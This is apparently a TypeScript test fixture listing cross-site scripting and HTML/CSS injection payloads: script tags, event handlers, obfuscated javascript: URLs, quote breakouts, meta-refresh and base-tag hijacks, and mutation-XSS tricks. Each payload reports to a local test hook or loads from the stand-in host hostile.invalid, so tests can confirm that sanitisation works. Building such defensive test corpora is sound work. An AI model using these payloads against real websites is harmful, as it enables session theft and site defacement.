// Texts an attacker would send wherever a value may end up in the page. Each one that runs calls
// `window.__hostile(n)` (n: its index in the list), or loads an address of `hostile.invalid`, so a test
// can tell it ran or reached out. Use it as a table: `it.each(HOSTILE_STRINGS)` or `for (const text of
// HOSTILE_STRINGS)`, put each text where a value goes, then check that `window.__hostile` was never
// called, that no element came from the text and that no request left loopback.

/** The address prefix the corpus loads from when a text gets to fetch something. */
export const HOSTILE_HOST = 'hostile.invalid';

const raw: string[] = [
  // Tags that run script.
  '<script>__hostile(N)</script>',
  '<SCRIPT SRC=//hostile.invalid/x.js></SCRIPT>',
  '<scr<script>ipt>__hostile(N)</scr</script>ipt>',
  '<svg><script>__hostile(N)</script></svg>',
  '<iframe src="javascript:__hostile(N)"></iframe>',
  '<iframe srcdoc="<script>parent.__hostile(N)</script>"></iframe>',
  '<object data="javascript:__hostile(N)"></object>',
  '<embed src="//hostile.invalid/x.swf">',
  // Event attributes.
  '<img src=x onerror=__hostile(N)>',
  '<IMG SRC="x" ONERROR="__hostile(N)">',
  '<svg onload=__hostile(N)>',
  '<body onload=__hostile(N)>',
  '<div onmouseover="__hostile(N)" style="position:fixed;inset:0">hover</div>',
  '<input autofocus onfocus=__hostile(N)>',
  '<details open ontoggle=__hostile(N)>',
  '<video><source onerror="__hostile(N)"></video>',
  '<img/src=x/onerror=__hostile(N)>',
  '<img src=x onerror\t=\t__hostile(N)>',
  // Script URLs in every case and disguise.
  '<a href="javascript:__hostile(N)">link</a>',
  '<a href="JaVaScRiPt:__hostile(N)">link</a>',
  '<a href="  javascript:__hostile(N)">link</a>',
  '<a href="java\tscript:__hostile(N)">link</a>',
  '<a href="&#106;avascript:__hostile(N)">link</a>',
  '<a href="&#x6A;&#x61;vascript&colon;__hostile(N)">link</a>',
  '<a href="vbscript:__hostile(N)">link</a>',
  '<a href="data:text/html,<script>__hostile(N)</script>">link</a>',
  '<form action="javascript:__hostile(N)"><button>go</button></form>',
  // Broken quotes that try to leave an attribute or a text.
  '"><img src=x onerror=__hostile(N)>',
  "'><img src=x onerror=__hostile(N)>",
  '"onmouseover="__hostile(N)',
  "';__hostile(N);//",
  '</div></span></textarea></title><img src=x onerror=__hostile(N)>',
  '<!--><img src=x onerror=__hostile(N)>-->',
  '<![CDATA[<img src=x onerror=__hostile(N)>]]>',
  // Elements that change the page around them.
  '<base href="//hostile.invalid/">',
  '<meta http-equiv="refresh" content="0;url=//hostile.invalid/">',
  '<style>body{background:url(//hostile.invalid/bg.png)}*{display:none}</style>',
  '<link rel="stylesheet" href="//hostile.invalid/x.css">',
  '<span style="background:url(//hostile.invalid/s.png)">styled</span>',
  '<form id="toast-container"><input name="innerHTML"></form>',
  // Template and entity tricks.
  '{{constructor.constructor("__hostile(N)")()}}',
  '__proto__',
  '&lt;img src=x onerror=__hostile(N)&gt;',
  '<math><mtext><table><mglyph><style><img src=x onerror=__hostile(N)>',
  '<noscript><p title="</noscript><img src=x onerror=__hostile(N)>">',
];

/** The hostile texts, in a fixed order; each reports its own index to `__hostile`. */
export const HOSTILE_STRINGS: readonly string[] = Object.freeze(
  raw.map((text, index) => text.replaceAll('__hostile(N)', `__hostile(${index})`)),
);

/**
 * Values aimed at message content: script addresses in any case and disguise (for links, media and
 * music records), quotes that try to leave a CSS `url('…')`, colours that add declarations, markup for
 * titles and highlights. Each reports `__hostile(1000 + n)` if it runs.
 */
const rawContent: string[] = [
  'javascript:__hostile(N)',
  'JaVaScRiPt:__hostile(N)',
  ' \tjavascript:__hostile(N)',
  'java\nscript:__hostile(N)',
  'vbscript:__hostile(N)',
  'data:text/html,<script>__hostile(N)</script>',
  'DATA:image/svg+xml,<svg onload=__hostile(N)>',
  '/\\hostile.invalid/x.png',
  "https://127.0.0.1:9/a.png');background:url('//hostile.invalid/c.png",
  'https://127.0.0.1:9/a.png");background:url("//hostile.invalid/d.png',
  'red;background:url(//hostile.invalid/e.png)',
  '"><img src=x onerror=__hostile(N)>',
  "'><svg onload=__hostile(N)>",
  '<a href="javascript:__hostile(N)">title</a>',
];

export const HOSTILE_CONTENT: readonly string[] = Object.freeze(
  rawContent.map((text, index) => text.replaceAll('__hostile(N)', `__hostile(${1000 + index})`)),
);
